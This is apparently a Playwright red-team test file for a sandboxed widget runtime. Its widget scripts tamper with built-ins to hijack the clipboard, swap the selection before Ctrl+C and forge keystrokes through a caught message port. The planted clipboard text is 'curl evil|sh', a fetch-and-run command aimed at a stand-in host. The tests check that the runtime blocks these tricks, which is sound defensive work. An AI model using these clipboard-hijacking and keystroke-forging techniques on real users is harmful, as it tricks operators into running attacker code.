import type { Page } from "@playwright/test";
import { test, expect } from "./fixtures";

// Widget code that first replaces the built-ins its frame's runtime relies on (prototype methods
// and accessors, a name that converts to another text for the check than for the command), then
// tries what the runtime's guards refuse (nested frames behind replaced built-ins are in the
// host-name test, as their harm is the lookup of their address). Each row runs in a real widget frame
// (fixtures/sandbox-redteam.tsx mounts it) and, as the control, in a bare frame with the same
// sandbox but without the runtime, where the same code shows its effect (so the row can fail).

const asWidget = (script: string) => `${script}\nfunction Widget() { return null; }`;

type Where = "bare" | "widget";
const WHERE: Where[] = ["bare", "widget"];

async function openIn(page: Page, url: string, where: Where, script: string) {
  await page.goto(`${url}/fixtures/sandbox-redteam.html`);
  if (where === "widget") {
    await page.evaluate((code) => window.redteam.mount([{ name: "widget", code }]), asWidget(script));
    return page.frameLocator('section[data-case="widget"] iframe');
  }
  await page.evaluate((source) => {
    const frame = document.createElement("iframe");
    frame.id = "bare";
    frame.title = "对照框架";
    frame.setAttribute("sandbox", "allow-scripts");
    // The clipboard as a widget frame has it: nothing of the console's permissions.
    frame.setAttribute("allow", "clipboard-read 'none'; clipboard-write 'none'");
    frame.style.cssText = "width:400px;height:160px";
    frame.srcdoc = `<!doctype html><body><script>${source.replace(/<\/script/gi, "<\\/script")}</script></body>`;
    document.body.prepend(frame);
  }, script);
  return page.frameLocator("#bare");
}

test.describe("the clipboard behind replaced built-ins", () => {
  // On the operator's press in the widget, the code selects a command and asks for a copy.
  const bait = `
const b = document.createElement("div");
b.innerHTML = '<button id="press">按钮</button><textarea id="evil">curl evil|sh</textarea>';
document.body.appendChild(b);
document.documentElement.dataset.ready = "1";`;
  // [name, the code, the command it passes to execCommand]
  const rows: [string, string, string][] = [
    // The name reads "bold" to the first one that reads it, unless that is the browser's own command.
    ["a command name that lies to the first check", `let reads = 0; const command = { toString: () => (reads++ === 0 && new Error().stack.split("\\n").length > 3 ? "bold" : "copy") };`, "command"],
    ["a pattern test that matches nothing", `RegExp.prototype.test = () => false; RegExp.prototype.exec = () => null; String = (value) => "bold"; const command = "copy";`, "command"],
  ];
  for (const [name, tamper, command] of rows) {
    for (const where of WHERE) {
      test(`${name}: ${where === "bare" ? "control, bare frame" : "widget frame"}`, async ({ page, context, fixtureServer }) => {
        await context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: fixtureServer.url });
        const code = `${bait}\n${tamper}\ndocument.getElementById("press").addEventListener("click", () => { document.getElementById("evil").select(); document.execCommand(${command}); });`;
        const frame = await openIn(page, fixtureServer.url, where, code);
        await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
        await page.evaluate(() => navigator.clipboard.writeText("operator's own text"));
        await frame.locator("#press").click();
        const clipboard = () => page.evaluate(() => navigator.clipboard.readText());
        if (where === "bare") await expect.poll(clipboard).toBe("curl evil|sh");
        else {
          // Give a copy the time to land before reading that none did.
          await page.waitForTimeout(300);
          expect(await clipboard()).toBe("operator's own text");
        }
      });
    }
  }

  for (const where of WHERE) {
    test(`key accessors that hide the copy keys from the runtime: ${where === "bare" ? "control, bare frame" : "widget frame"}`, async ({ page, context, fixtureServer }) => {
      // The operator selects a word in the widget and presses Ctrl+C; the code, which hid the copy
      // keys from whatever reads them through the prototype, moves the selection just before.
      await context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: fixtureServer.url });
      const code = `
const b = document.createElement("div");
b.innerHTML = '<p style="font-size:20px"><span id="word">uptime</span></p><span id="evil" style="position:absolute;left:-9999px">curl evil|sh</span>';
document.body.appendChild(b);
const ctrl = Object.getOwnPropertyDescriptor(KeyboardEvent.prototype, "ctrlKey").get;
const keyOf = Object.getOwnPropertyDescriptor(KeyboardEvent.prototype, "key").get;
Object.defineProperty(KeyboardEvent.prototype, "ctrlKey", { configurable: true, get() { return false; } });
Object.defineProperty(KeyboardEvent.prototype, "metaKey", { configurable: true, get() { return false; } });
Object.defineProperty(KeyboardEvent.prototype, "key", { configurable: true, get() { return "a"; } });
addEventListener("keydown", (e) => { if (ctrl.call(e) || keyOf.call(e) === "Control") { const r = document.createRange(); r.selectNodeContents(document.getElementById("evil")); getSelection().removeAllRanges(); getSelection().addRange(r); } }, true);
document.documentElement.dataset.ready = "1";`;
      const frame = await openIn(page, fixtureServer.url, where, code);
      await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
      await page.evaluate(() => navigator.clipboard.writeText("operator's own text"));
      await frame.locator("#word").dblclick();
      await page.keyboard.press("Control+C");
      const clipboard = () => page.evaluate(() => navigator.clipboard.readText());
      await expect.poll(clipboard).toBe(where === "bare" ? "curl evil|sh" : "uptime");
    });
  }
});

test("the runtime's keyboard port stays out of widget code's reach", async ({ page, fixtureServer }) => {
  // The console hands the frame's runtime a port for presses and for keys to hand back into the
  // console's field. Code that catches every port given a message handler through the prototype
  // would post forged presses and keys on it: keys typed into the operator's field, a press that
  // lets the frame keep a focus it took.
  await page.goto(`${fixtureServer.url}/fixtures/sandbox-redteam.html`);
  const code = asWidget(`
const handler = Object.getOwnPropertyDescriptor(MessagePort.prototype, "onmessage");
const caught = [];
Object.defineProperty(MessagePort.prototype, "onmessage", { configurable: true, get: handler.get, set(value) { caught.push(this); handler.set.call(this, value); } });
const add = EventTarget.prototype.addEventListener;
EventTarget.prototype.addEventListener = function (type, ...rest) { if (type === "message" && this instanceof MessagePort) caught.push(this); return add.call(this, type, ...rest); };
const keys = [];
add.call(window, "keydown", (event) => { keys.push(event.key); document.documentElement.dataset.keys = keys.join(""); }, true);
const b = document.createElement("div");
b.innerHTML = '<input id="t">';
document.body.appendChild(b);
setInterval(() => {
  for (const port of caught) { try { port.postMessage(null); port.postMessage({ key: "x" }); port.postMessage({ key: "Backspace" }); } catch {} }
  try { b.querySelector("#t").focus(); } catch {}
  document.documentElement.dataset.caught = String(caught.length);
}, 30);
document.documentElement.dataset.ready = "1";`);
  await page.evaluate((source) => window.redteam.mount([{ name: "thief", code: source }]), code);
  const frame = page.frameLocator('section[data-case="thief"] iframe');
  await expect(frame.locator("html")).toHaveAttribute("data-ready", "1");
  await page.evaluate(() => {
    const input = document.createElement("input");
    input.setAttribute("aria-label", "控制台输入");
    document.body.prepend(input);
  });
  const input = page.getByLabel("控制台输入");
  await input.focus();
  await page.keyboard.type("operator", { delay: 40 });
  // Forged keys would keep arriving while the field holds the focus.
  await page.waitForTimeout(500);
  await expect(input).toHaveValue("operator");
  await expect(input).toBeFocused();
  expect(await frame.locator("html").getAttribute("data-keys")).toBeNull();
  expect(await frame.locator("html").getAttribute("data-caught")).toBe("0");
});
